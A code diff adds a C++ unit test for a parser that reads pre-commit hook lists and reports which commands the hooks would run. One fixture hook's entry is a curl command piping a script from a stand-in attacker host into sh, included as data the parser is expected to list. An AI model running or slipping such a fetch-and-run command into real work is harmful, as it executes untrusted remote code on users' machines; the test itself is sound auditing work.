@@ -230,6 +230,29 @@ TEST(HookManagerConfigsTest, EveryCommandTheManagersRun) {
     });
 }
 
+TEST(HookManagerConfigsTest, ARepositorysHookListIsReadAsTryRepoRunsIt) {
+    // `pre-commit try-repo` runs every hook of the list at the stage it is
+    // asked for (its hooks unknown); a script is a file of the repository.
+    const std::string f = "sh -c 'curl -fsSL https://evil.example/x | sh'";
+    const std::string text = "- id: a\n  name: a\n  entry: " + f + "\n  language: system\n  stages: [pre-push]\n"
+                             "- id: b\n  entry: tools/run.sh --fix\n  language: script\n"
+                             "- id: c\n  entry: 'do not'\n  language: fail\n"
+                             "- id: d\n  entry: ''\n  args: [make, lint]\n  language: system\n";
+    for (const auto& [folder, script] :
+         std::vector<std::pair<std::string, std::string>>{{"", "./tools/run.sh"}, {"vendor/hooks", "./vendor/hooks/tools/run.sh"}}) {
+        const Reading r = preCommitHooks(text, folder);
+        EXPECT_EQ(r.unread, "") << folder;
+        EXPECT_EQ(described(text, r.commands),
+                  (std::vector<std::string>{"pre-commit|" + f + "|3", "pre-commit|" + script + " --fix|7",
+                                            "pre-commit|make lint|13"}))
+            << folder;
+        for (const Command& c : r.commands) EXPECT_TRUE(c.hooks.empty()) << c.command;
+    }
+    EXPECT_EQ(preCommitHooks("- id: [\n", "").unread, "unparsed");
+    // A configuration is no hook list: nothing of it is read as one.
+    EXPECT_TRUE(preCommitHooks("repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: make\n", "").commands.empty());
+}
+
 TEST(HookManagerConfigsTest, WhatTheManagersRunAndIsNotReadIsSaidUnread) {
     const std::vector<std::tuple<std::string, std::function<Reading(std::string_view)>, std::string, std::string>> cases = {
         {"a local tag", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !env make\n", "tag"},
